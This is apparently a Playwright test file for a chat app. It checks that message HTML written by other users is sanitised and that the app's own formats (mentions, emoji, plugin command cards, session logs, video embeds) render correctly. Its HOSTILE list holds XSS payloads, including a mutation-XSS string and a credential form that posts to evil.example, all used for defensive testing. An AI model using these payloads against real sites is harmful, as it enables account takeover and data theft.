import type { Page } from '@playwright/test';
import { test, expect, signInWithPassword, type Actor } from './support/fixtures';
import type { TestControls } from '../../devserver/testControls';
import { connectedView } from './pages/connectedPages';

// Message HTML is written by other users: in the real browser's parser nothing in it may run,
// call out, or take over the page, and the format's own forms draw as they should.
const VIEWED_CHANNEL = 1;
let nextId = 70_000;

async function signIn(page: Page, controls: TestControls, member: Actor): Promise<void> {
  await signInWithPassword(page, member);
  const socketId = controls.rpc.latestSocket().id;
  await expect.poll(() => controls.events.socketListens('messages.onNew', socketId)).toBe(true);
}

/** `userId` null: a message the server itself wrote. */
function deliver(controls: TestControls, content: string, userId: number | null = 2): number {
  const id = nextId++;
  controls.events.emit('messages.onNew', {
    id,
    channelId: VIEWED_CHANNEL,
    userId,
    content,
    createdAt: Date.now(),
    files: [],
    reactions: [],
    replyCount: 0,
  });
  return id;
}

const item = (page: Page, id: number) => page.locator(`[data-messages-container] [data-message-id="${id}"]`);

const HOSTILE = [
  '<p>s1</p><script>window.__pwned = "script"</script>',
  '<p onclick="window.__pwned=\'click\'" onmouseover="window.__pwned=\'hover\'">s2</p>',
  '<p><img src="x" onerror="window.__pwned=\'img\'">s3</p>',
  '<p><a href="javascript:window.__pwned=\'link\'">s4</a></p>',
  '<p><a href="data:text/html,<script>alert(1)</script>">s5</a></p>',
  '<style>body{display:none}</style><p style="position:fixed;inset:0;z-index:9999">s6</p>',
  '<p>s7<iframe src="https://evil.example/frame"></iframe></p>',
  '<form action="https://evil.example/steal"><input name="password"><button>s8</button></form>',
  '<base href="https://evil.example/"><p><a href="/relative">s9</a></p>',
  '<p class="fixed inset-0 z-50"><span class="mention bg-red-500" data-type="mention" data-user-id="2">@s10</span></p>',
  '<p><span data-type="mention" data-user-id="1"><span data-type="mention" data-role-id="1">@s11</span></span></p>',
  '<p><strong>s12<em>broken</p><p>markup',
  '<p><svg onload="window.__pwned=\'svg\'"><a xlink:href="javascript:x">s13</a></svg>s13</p>',
  '<p><span data-type="emoji" data-name="spy" class="emoji-image"><img src="https://tracker.example/pixel.png"></span> s14</p>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></noscript><p>s15</p>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">s16',
];

test('hostile message HTML runs nothing, loads nothing from elsewhere and keeps to the list', async ({
  page,
  actors,
  controls,
  baseURL,
}) => {
  const foreignRequests: string[] = [];
  page.on('request', (request) => {
    if (!request.url().startsWith(baseURL!) && !request.url().startsWith('data:')) foreignRequests.push(request.url());
  });
  let dialogs = 0;
  page.on('dialog', (dialog) => {
    dialogs += 1;
    void dialog.dismiss();
  });
  await signIn(page, controls, actors.member);
  const ids = HOSTILE.map((content) => deliver(controls, content));
  for (const id of ids) await expect(item(page, id)).toBeAttached();
  await item(page, ids[1]!).hover();
  await item(page, ids[1]!).click();
  await item(page, ids[3]!)
    .locator('a')
    .click({ modifiers: [] })
    .catch(() => {});

  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
  expect(dialogs).toBe(0);
  expect(foreignRequests).toEqual([]);
  const list = page.locator('[data-messages-container]');
  // Inside the bodies: the items' own controls around them draw icons (svg) of the interface.
  const bodies = list.locator('.msg-content');
  expect(
    await bodies
      .locator(
        'script, iframe, form, input, style, base, svg, math, [style*="position"], [onclick], [onerror], [onmouseover]',
      )
      .count(),
  ).toBe(0);
  expect(
    await list.locator('script, iframe, form, input, style, base, math, [onclick], [onerror], [onmouseover]').count(),
  ).toBe(0);
  expect(await list.locator('a[href^="javascript:"], a[href^="data:"]').count()).toBe(0);
  for (const link of await list.locator('.msg-content a[href]').all()) {
    await expect(link).toHaveAttribute('target', '_blank');
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
  }
  await expect(item(page, ids[8]!).locator('a')).toHaveAttribute('href', `${baseURL}/relative`);
  expect(await list.locator('.fixed, .inset-0, .z-50, .bg-red-500').count()).toBe(0);
  await expect(item(page, ids[10]!).locator('[data-mention-user], [data-mention-role]')).toHaveCount(1);
  await expect(item(page, ids[13]!)).toContainText(':spy: s14');
  await expect(connectedView(page)).toBeVisible();
});

test('the format draws as it should in the browser', async ({ page, actors, controls, baseURL }) => {
  await signIn(page, controls, actors.member);
  const sessionLog = Buffer.from(
    JSON.stringify({ v: 1, sessionId: 'rc-1', status: 'active', hostName: 'Olivia', controllerName: 'Max' }),
  ).toString('base64');
  const forms = {
    marks: deliver(
      controls,
      '<h1>Title</h1><p><strong>b</strong> <em>i</em> <s>s</s> <code>c</code><br class="hard-break">next</p><blockquote><p>quoted</p></blockquote><ol><li><p>first</p></li></ol>',
    ),
    mentions: deliver(
      controls,
      '<p><span data-type="mention" class="mention" data-user-id="1">@stale label</span> <span data-type="mention" class="mention" data-role-id="1" data-user-id="3">@Bosses</span> <span data-type="mention" class="mention" data-user-id="777">@Gone</span></p>',
    ),
    emoji: deliver(
      controls,
      `<p><span data-type="emoji" data-name="custom" class="emoji-image"><img src="${baseURL}/public/none.png?v=1" draggable="false" loading="lazy" align="absmiddle" alt="custom emoji"></span> <span data-type="emoji" data-name="nope" class="emoji-image">:nope:</span></p>`,
    ),
    command: deliver(
      controls,
      '<command data-status="failed" data-command-name="roll" data-plugin-id="dice" data-response="no dice"></command>',
    ),
    chip: deliver(
      controls,
      '<p><span data-type="plugin-command" data-plugin-id="dice" data-command-name="roll" data-command-args="[]" data-command-values="{}" class="plugin-command">/roll 2</span></p>',
    ),
    log: deliver(controls, `<pre class="vintora-session-log">${sessionLog}</pre>`, null),
    forgedLog: deliver(controls, `<pre class="vintora-session-log">${sessionLog}</pre>`),
    video: deliver(controls, '<p><a href="https://youtu.be/abc123">watch</a></p>'),
  };
  await expect(item(page, forms.marks).locator('h1')).toHaveText('Title');
  await expect(item(page, forms.marks).locator('br.hard-break')).toHaveCount(1);
  await expect(item(page, forms.marks).locator('blockquote')).toHaveText('quoted');
  const mentions = item(page, forms.mentions);
  await expect(mentions.locator('[data-mention-user="1"]')).toHaveText('@Olivia Owner');
  await expect(mentions.locator('[data-mention-role="1"]')).toHaveText('@Bosses');
  await expect(mentions.locator('[data-mention-role="1"]')).toHaveCSS('color', 'rgb(250, 166, 26)');
  await expect(mentions.locator('[data-mention-user="777"]')).toHaveText('@Deleted User');
  await expect(item(page, forms.emoji).locator('img[alt="custom emoji"]')).toHaveAttribute(
    'src',
    `${baseURL}/public/none.png?v=1`,
  );
  await expect(item(page, forms.emoji)).toContainText(':nope:');
  await expect(item(page, forms.command).locator('[data-embed="plugin-command-result"]')).toHaveAttribute(
    'data-status',
    'failed',
  );
  await expect(item(page, forms.chip).locator('span.plugin-command')).toHaveText('/roll 2');
  await expect(item(page, forms.log).locator('[data-session-log="rc-1"]')).toBeVisible();
  // Only the server writes session logs: a user's message holding one is shown as it is.
  await expect(item(page, forms.forgedLog).locator('pre')).toBeVisible();
  await expect(item(page, forms.forgedLog).locator('[data-session-log]')).toHaveCount(0);
  await expect(item(page, forms.video).locator('[data-embed="youtube"]')).toHaveAttribute('data-video-id', 'abc123');
  await expect(item(page, forms.video)).not.toContainText('watch');
  // Last, once every card above has grown to its height: a list that still moves could take the click elsewhere.
  const response = item(page, forms.command).getByRole('button', { name: 'Response' });
  await expect(response).toHaveAttribute('aria-expanded', 'false');
  await response.click();
  await expect(response).toHaveAttribute('aria-expanded', 'true');
  await expect(item(page, forms.command)).toContainText('no dice');
});

test("a mention opens its person's card from the keyboard, and Escape gives the focus back to it", async ({
  page,
  actors,
  controls,
}) => {
  await signIn(page, controls, actors.member);
  const id = deliver(controls, '<p>ask <span data-type="mention" class="mention" data-user-id="1">@Olivia</span></p>');
  const chip = item(page, id).getByRole('button', { name: '@Olivia Owner' });
  await chip.focus();
  await page.keyboard.press('Enter');
  await expect(page.locator('[data-user-card="1"]')).toBeVisible();
  await page.keyboard.press('Escape');
  await expect(page.locator('[data-user-card="1"]')).toHaveCount(0);
  await expect(chip).toBeFocused();
});

test('a command outcome a member wrote into their own message speaks only with what the client knows of the plugin', async ({
  page,
  actors,
  controls,
}) => {
  await signIn(page, controls, actors.member);
  const forged = (pluginId: string) =>
    `<command data-status="completed" data-logo="https://emoji.example/forged.png" data-plugin-id="${pluginId}" data-command-name="roll" data-response="ok"></command>`;
  const installed = deliver(controls, forged('dice'), actors.owner.userId);
  const unknown = deliver(controls, forged('bank'), actors.owner.userId);
  for (const [id, identity] of [
    [installed, 'Dice'],
    [unknown, 'bank'],
  ] as const) {
    const card = item(page, id).locator('[data-embed="plugin-command-result"]');
    await expect(card.locator('[data-command-plugin]')).toHaveText(identity);
    await expect(card.locator('img[src*="forged"]')).toHaveCount(0);
  }
});
